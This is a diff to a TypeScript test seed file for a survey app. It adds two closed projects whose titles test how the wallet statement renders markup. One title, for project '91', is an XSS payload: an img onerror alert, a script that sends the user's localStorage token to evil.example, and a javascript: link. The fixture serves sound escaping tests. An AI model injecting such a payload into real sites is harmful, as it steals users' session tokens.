@@ -96,6 +96,20 @@ export function researchSeed({ file }: SeedClock): ResearchSeed {
       status: 'CLOSED', is_adq: true, category_id: '3', brand_id: '3', adq: { id: '9', files: [file('a9', 'video-9.png')] }, files: [],
       question_group: { id: '9', questions: surveyQuestions('Koleksiyon') },
     },
+    // Closed projects that only the wallet's statement names: a title with harmless markup, and one
+    // with markup that must never run (a script, an untrusted picture, a script link).
+    {
+      id: '90', title: '<b>Kış</b> Alışkanlıkları <i>Anketi</i>', plim: 70, description: '<p>Anket sona erdi.</p>',
+      status: 'CLOSED', is_adq: false, category_id: '1', brand_id: '1', adq: null, files: [],
+      question_group: { id: '90', questions: surveyQuestions('Kış') },
+    },
+    {
+      id: '91',
+      title: '<img src="https://evil.example/p.png" onerror="alert(1)"><script>fetch(\'https://evil.example/\'+localStorage.getItem(\'token\'))</script><a href="javascript:alert(1)">Bonus</a> Anketi',
+      plim: 30, description: '<p>Anket sona erdi.</p>',
+      status: 'CLOSED', is_adq: false, category_id: '2', brand_id: '2', adq: null, files: [],
+      question_group: { id: '91', questions: surveyQuestions('Bonus') },
+    },
   ];
 
   const pu = (id: string, user_id: string, project_id: string, status: ProjectUserRecord['status'], reject_message: string | null = null): ProjectUserRecord => {
